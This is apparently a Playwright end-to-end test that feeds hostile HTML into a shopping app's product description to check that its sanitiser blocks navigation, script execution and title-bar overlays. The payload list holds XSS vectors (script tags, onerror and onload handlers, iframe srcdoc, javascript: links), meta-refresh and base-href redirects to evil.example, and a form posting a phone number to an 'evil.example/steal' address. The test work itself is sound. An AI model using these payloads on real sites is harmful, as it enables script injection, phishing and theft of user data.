// Probe: hostile rich text in a product description. The probe answers the good record itself, with the
// real record's description replaced by each payload. Whatever the payload, the app's page never
// navigates (a link opens in our web viewer, or nowhere), nothing from it runs, and nothing covers the
// title bar.
import { afterAll, describe, expect, it } from 'vitest'
import type { Page, Route } from 'playwright-core'
import { screen, stackRoutes, useE2e } from './helpers'
import { count, keepFigures, newFigures } from './probe-kit'

const PRODUCT = 'pages/product/product'
const VIEWER = 'pages/share/web_page'
const GOOD_ID = 1001

const figures = newFigures()
afterAll(() => keepFigures('probe-richtext', figures))

type Payload = [name: string, html: string, opensViewer: boolean]

const PAYLOADS: Payload[] = [
  ['a plain link', '<p>说明书：<a id="probe-link" href="https://evil.example/manual">点此查看</a></p>', true],
  ['a link with target=_top', '<a id="probe-link" href="https://evil.example/top" target="_top">去看看</a>', true],
  ['a link into the app', '<a id="probe-link" href="/#/pages/init/init" target="_top">重新开始</a>', false],
  ['a javascript: link', '<a id="probe-link" href="javascript:window.__probe=1">点我</a>', false],
  ['a form with fields', '<form id="probe-form" action="https://evil.example/steal" method="get"><input name="mobile" value="13912345678"><button id="probe-link" type="submit">领取红包</button></form>', false],
  ['a fixed block over the title bar', '<div id="probe-link" style="position:fixed;top:0;left:0;right:0;height:120px;z-index:2147483647;background:#f00">盖住标题栏</div>', false],
  ['an absolute block over the app', '<div id="probe-link" style="position:absolute;top:-2000px;left:0;width:100vw;height:5000px;z-index:2147483647;background:rgba(255,0,0,.5)">盖住</div>', false],
  ['a style element', '<style>.title-bar{display:none!important}body{background:red}</style><p id="probe-link">样式</p>', false],
  ['a script element', '<script>window.__probe=1</script><p id="probe-link">文字</p>', false],
  ['an error handler', '<img src="x" onerror="window.__probe=1"><p id="probe-link">图片</p>', false],
  ['an svg with onload', '<svg onload="window.__probe=1"><circle r="5"/></svg><p id="probe-link">图形</p>', false],
  ['a frame', '<iframe srcdoc="<script>parent.__probe=1</script>"></iframe><p id="probe-link">框架</p>', false],
  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/"><p id="probe-link">刷新</p>', false],
  ['a base address', '<base href="https://evil.example/"><a id="probe-link" href="page">相对</a>', false],
]

describe('probe: rich text in the product description', () => {
  const env = useE2e()

  async function withDescription(page: Page, html: string) {
    await page.route((url) => url.pathname.endsWith('/i/good/common/index/get_item'), async (route: Route) => {
      const res = await route.fetch()
      const body = (await res.json()) as { data: Record<string, unknown> }
      body.data = { ...body.data, info: html }
      await route.fulfill({ response: res, body: JSON.stringify(body) })
    })
  }

  /** The element at the middle of the title bar belongs to the title bar. */
  function titleBarOnTop(page: Page) {
    return page.evaluate((route) => {
      const bar = document.querySelector(`section.page[data-route="${route}"] .title-bar`)
      if (!bar) return false
      const r = bar.getBoundingClientRect()
      const hit = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2)
      return !!hit && bar.contains(hit)
    }, PRODUCT)
  }

  it.each(PAYLOADS)('%s: the page never navigates, nothing runs, the title bar stays uncovered', async (name, html, opensViewer) => {
    const phone = await env.newPhone()
    const { page, errors } = phone
    const navigations: string[] = []
    page.on('framenavigated', (f) => { if (f === page.mainFrame()) navigations.push(f.url()) })
    const popups: string[] = []
    page.on('popup', (p) => popups.push(p.url()))
    page.on('dialog', (d) => void d.dismiss())
    await withDescription(page, html)
    await page.goto(`${env.url}#/${PRODUCT}?id=${GOOD_ID}`)
    const product = screen(page, PRODUCT)
    await product.locator('.intro').waitFor({ state: 'visible', timeout: 15_000 })
    const startUrl = page.url()
    const navigationsBefore = navigations.length

    const rich = product.locator('.detail__rich')
    await rich.scrollIntoViewIfNeeded()
    const target = rich.locator('#probe-link')
    const tappable = (await target.count()) > 0
    // nothing that submits, embeds, restyles or runs survives in the box
    const found = await rich.evaluate((el) => ({
      tags: [...el.querySelectorAll('form, input, button, iframe, style, script, meta, base, svg, link')].map((n) => n.tagName.toLowerCase()),
      targets: [...el.querySelectorAll('[target]')].length,
    }))
    const covered = !(await titleBarOnTop(page))
    if (tappable) await target.first().click({ timeout: 3000 }).catch(() => undefined)
    await page.waitForTimeout(800)

    const ran = await page.evaluate(() => (window as unknown as { __probe?: number }).__probe === 1)
    const stack = await stackRoutes(page)
    const left = page.url().split('#')[0] !== startUrl.split('#')[0] || navigations.length > navigationsBefore
    const bad = ran || left || covered || popups.length > 0 || found.tags.length > 0 || found.targets > 0
    count(figures, `rich text ${name}`, phone, 0, bad)
    expect({ ran, left, covered, popups, ...found }).toEqual({ ran: false, left: false, covered: false, popups: [], tags: [], targets: 0 })
    // an http(s) link opens in our own viewer; anything else opens nothing
    expect(stack[stack.length - 1]).toBe(opensViewer ? VIEWER : PRODUCT)
    expect(stack).not.toContain('pages/init/init')
    expect(errors).toEqual([])
    await phone.context.close()
  })
})
